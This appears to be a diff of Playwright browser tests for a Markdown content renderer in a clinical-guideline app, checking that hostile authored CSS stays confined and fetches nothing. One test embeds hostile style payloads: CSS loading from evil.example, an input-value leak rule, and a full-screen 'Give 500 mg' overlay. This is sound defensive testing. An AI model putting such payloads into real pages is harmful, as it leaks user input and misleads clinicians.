@@ -1,6 +1,7 @@
-import { expect, test, type Page } from "@playwright/test";
+import { expect, test, type Locator, type Page } from "@playwright/test";
 import type { ContentHarness } from "./harness/harnessApi";
-import { hostileContent } from "./hostileContent";
+import { hostileContent, hostileStyles } from "./hostileContent";
+import { categoryDetails, expandCategory, muteAnalytics, openContentsPage, PUBLISHED_BUCKET } from "./readerJourneySupport";
 
 // The content harness (e2e/harness), served by its own Vite server.
 const HARNESS_URL = process.env.CONTENT_HARNESS_URL ?? "http://127.0.0.1:4176/";
@@ -14,10 +15,12 @@ const ACTIVE_REQUEST_TYPES = new Set(["script", "document", "fetch", "xhr", "eve
 interface Watch {
   /** Dialogs, active requests and navigations seen after the harness was ready. */
   events: string[];
+  /** Every request to another host, of any kind (style sheets, fonts and images included). */
+  otherHosts: string[];
 }
 
 async function openHarness(page: Page): Promise<Watch> {
-  const watch: Watch = { events: [] };
+  const watch: Watch = { events: [], otherHosts: [] };
   let ready = false;
   await page.addInitScript(() => {
     const trips: string[] = [];
@@ -60,6 +63,7 @@ async function openHarness(page: Page): Promise<Watch> {
     (url) => url.origin !== HARNESS_ORIGIN,
     (route) => {
       const request = route.request();
+      watch.otherHosts.push(`${request.resourceType()} ${request.url()}`);
       if (ACTIVE_REQUEST_TYPES.has(request.resourceType())) {
         watch.events.push(`${request.resourceType()} request ${request.url()}`);
       }
@@ -78,8 +82,17 @@ async function renderContent(page: Page, content: string, options: { openLinksIn
     [content, options] as const,
   );
   await page.waitForFunction(() => [...document.images].every((image) => image.complete));
-  // Give load, error, focus and toggle events their turn.
-  await page.waitForTimeout(100);
+  await settle(page);
+}
+
+/** Until the events that drawing queued (load, error, focus, toggle, navigation) have had their turn. */
+async function settle(page: Page): Promise<void> {
+  await page.evaluate(
+    () =>
+      new Promise<void>((resolve) =>
+        requestAnimationFrame(() => requestAnimationFrame(() => setTimeout(resolve, 0))),
+      ),
+  );
 }
 
 /** What in the drawn subtree could run script or lead to a script address. */
@@ -121,7 +134,7 @@ async function clickEveryLink(page: Page, selector: string): Promise<string[]> {
   await page.evaluate((rootSelector) => {
     for (const link of document.querySelectorAll<HTMLElement>(`${rootSelector} a, ${rootSelector} area`)) link.click();
   }, selector);
-  await page.waitForTimeout(50);
+  await settle(page);
   return page.evaluate(() => [...(window as unknown as HarnessWindow).__clickedLinks]);
 }
 
@@ -160,9 +173,10 @@ test.describe("hostile content drawn by MarkdownContent", () => {
       const clicked = await clickEveryLink(page, "#content");
       // A link whose href was removed has none to follow.
       expect(clicked.filter((href) => href !== "" && !/^(https?|mailto):/.test(href))).toEqual([]);
-      await page.waitForTimeout(50);
+      await settle(page);
       expect(await trips(page)).toEqual([]);
       expect(watch.events).toEqual([]);
+      expect(watch.otherHosts).toEqual([]);
       expect(page.url()).toBe(HARNESS_URL);
     });
   }
@@ -193,8 +207,8 @@ test.describe("MarkdownContent in the browser", () => {
         "before<!-- hidden comment -->after",
       ].join("\n"),
     );
-    // A style element in the content reaches the whole page, the harness's own text included.
-    await expect(page.locator("#outside-probe")).toHaveCSS("color", "rgb(1, 2, 3)");
+    // A style element in the content styles that content only, not the harness's own text.
+    await expect(page.locator("#outside-probe")).not.toHaveCSS("color", "rgb(1, 2, 3)");
     const block = page.locator("#content div.highlight-red");
     await expect(block).toHaveCSS("background-color", "rgb(200, 0, 0)");
     await expect(block).toHaveAttribute("id", "user-content-block");
@@ -216,6 +230,41 @@ test.describe("MarkdownContent in the browser", () => {
     expect(comments).toBe(0);
   });
 
+  test("confines content CSS to the content's box, fetches nothing and leaves with its content", async ({ page }) => {
+    const watch = await openHarness(page);
+    await renderContent(
+      page,
+      [
+        "<style>@import url(https://evil.example/x.css); @font-face { font-family: evil; src: url(https://evil.example/f.woff) }",
+        "#outside-probe { display: none } body { background: url(https://evil.example/b.png) }",
+        'input[value] { background: url(https://evil.example/k) } h1::after { content: "changed" }',
+        ".overlay-probe { font-family: evil; #outside-probe:not(&) { display: none } }</style>",
+        "",
+        '<div class="overlay-probe" style="position:fixed;inset:0;z-index:99999;background:rgb(9, 9, 9)">Give 500 mg</div>',
+        '<div style="position:sticky;top:0;background:url(https://evil.example/s.png)">sticky</div>',
+        "",
+        "Sample text under the overlay.",
+      ].join("\n"),
+    );
+    await expect(page.locator("#outside-probe")).toBeVisible();
+    const frame = await page.locator("#content [data-content-scope]").boundingBox();
+    const overlay = await page.locator("#content .overlay-probe").boundingBox();
+    const viewport = page.viewportSize();
+    expect(frame && overlay && viewport).toBeTruthy();
+    // The overlay is laid out against the content's box and cut off at its edges.
+    expect(overlay!.width).toBeLessThanOrEqual(frame!.width + 0.5);
+    expect(frame!.height).toBeLessThan(viewport!.height);
+    const topElement = await page.evaluate(() => document.elementFromPoint(5, window.innerHeight - 5)?.closest("#content") ?? null);
+    expect(topElement).toBeNull();
+    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundImage)).toBe("none");
+    await settle(page);
+    expect(watch.otherHosts).toEqual([]);
+    expect(watch.events).toEqual([]);
+
+    await renderContent(page, "Other content");
+    expect(await page.locator("style").evaluateAll((styles) => styles.filter((style) => style.textContent?.includes("overlay-probe")).length)).toBe(0);
+  });
+
   test("draws an embedded page with its style block, classes and inline styles", async ({ page }) => {
     await openHarness(page);
     await renderContent(
@@ -234,7 +283,7 @@ test.describe("MarkdownContent in the browser", () => {
     await expect(band).not.toHaveAttribute("contenteditable");
     expect(await band.evaluate((element) => (element as HTMLElement).isContentEditable)).toBe(false);
     await expect(page.locator("#content span.Red")).toHaveCSS("font-family", "serif");
-    await expect(page.locator("#content .content-view > div")).toHaveCSS("margin-top", "16px");
+    await expect(page.locator("#content .content-view > div[data-content-scope] > div")).toHaveCSS("margin-top", "16px");
   });
 
   test("gives links rel noopener noreferrer, and target _blank when asked", async ({ page }) => {
@@ -299,6 +348,94 @@ test.describe("hostile addresses of a real guideline page", () => {
         await expect(page.locator("p", { has: page.locator("code") })).toHaveText(`Pendral content not found for ${quoted}.`);
       }
       expect(requests).toEqual([]);
+    });
+  }
+});
+
+// The hostile styles where authors write them: the banner of the contents page and a section of
+// a guideline, from which the reader opens a guideline whose read fails.
+const HOSTILE_COLOUR = "rgb(1, 2, 3)";
+const BANNER_FILE = "public/About/Above The Fold.json";
+const GUIDELINE_FILE = "public/Cardiology/Heart Failure.json";
+const FAILING_FILE = "public/Cardiology/Chest Pain (aqk).json";
+
+async function servePage(page: Page, file: string, sections: unknown[]): Promise<void> {
+  await page.route(
+    (url) => decodeURIComponent(url.pathname) === `/${PUBLISHED_BUCKET}/${file}`,
+    (route) =>
+      route.fulfill({
+        status: 200,
+        contentType: "application/json",
+        headers: { "Access-Control-Allow-Origin": "*" },
+        body: JSON.stringify([{ id: "Sample", title: "Sample", sections }]),
+      }),
+  );
+}
+
+/** Whether the element is what the reader reaches at its own centre, not something laid over it. */
+function isOnTop(locator: Locator): Promise<boolean> {
+  return locator.evaluate((element) => {
+    const box = element.getBoundingClientRect();
+    return element.contains(document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2));
+  });
+}
+
+/** The app bar shown, on top and in its own colours; the app's headings as the app wrote them. */
+async function expectAppUntouched(page: Page, ownElement: Locator): Promise<void> {
+  const appBar = page.getByRole("banner");
+  await expect(appBar).toBeVisible();
+  expect(await isOnTop(appBar)).toBe(true);
+  await expect(appBar).not.toHaveCSS("color", HOSTILE_COLOUR);
+  await expect(ownElement).toBeVisible();
+  expect(await isOnTop(ownElement)).toBe(true);
+  await expect(ownElement).not.toHaveCSS("color", HOSTILE_COLOUR);
+  const addedText = await page
+    .locator("h1, h2")
+    .evaluateAll((headings) => headings.map((heading) => getComputedStyle(heading, "::after").content));
+  expect(addedText.filter((content) => content !== "none" && content !== "normal")).toEqual([]);
+}
+
+test.describe("hostile styles in the app", () => {
+  for (const [name, content] of hostileStyles) {
+    test(`${name} stays inside its own content`, async ({ page }) => {
+      await muteAnalytics(page);
+      const otherHosts: string[] = [];
+      await page.route("https://evil.example/**", (route) => {
+        otherHosts.push(route.request().url());
+        return route.abort();
+      });
+      const text = `${content}\n\nSample notice text.`;
+      await servePage(page, BANNER_FILE, [{ id: "0", content: text }]);
+      await servePage(page, GUIDELINE_FILE, [
+        { header: "First sample section", content: text },
+        { header: "Second sample section", content: "Sample text of another section." },
+        {
+          content: "",
+          menuItems: [{ title: "Next sample guideline", targetType: "guideline", targetKey: "next", targetUrl: "guideline://Cardiology-Chest_Pain_(aqk)" }],
+        },
+      ]);
+      await page.route((url) => decodeURIComponent(url.pathname) === `/${PUBLISHED_BUCKET}/${FAILING_FILE}`, (route) => route.abort());
+
+      await openContentsPage(page);
+      await expect(page.locator(".clear")).toContainText("Sample notice text.");
+      await expectAppUntouched(page, page.getByRole("button", { name: "Cardiology" }));
+      await page.getByRole("button", { name: "Search..." }).filter({ visible: true }).click();
+      await page.getByRole("dialog").getByRole("textbox", { name: "search" }).pressSequentially("ab");
+      await expect(page.getByRole("dialog").getByRole("textbox", { name: "search" })).toHaveValue("ab");
+      await page.keyboard.press("Escape");
+
+      await expandCategory(page, "Cardiology");
+      await categoryDetails(page, "Cardiology").getByRole("link", { name: "Heart Failure" }).click();
+      await expect(page.getByText("Sample text of another section.")).toBeVisible();
+      await expectAppUntouched(page, page.getByRole("heading", { name: "Second sample section" }));
+
+      await page.getByRole("button", { name: "Next sample guideline" }).click();
+      await expect(page).toHaveURL(/\/Cardiology-Chest_Pain_\(aqk\)$/);
+      const failure = page.locator("#guideline-loader-placeholder, #guideline-loader-ready-element").filter({ visible: true });
+      await expect(failure).toContainText(/\S/);
+      await expect(page.getByText("Sample text of another section.")).toBeHidden();
+      await expectAppUntouched(page, failure);
+      expect(otherHosts).toEqual([]);
     });
   }
 });
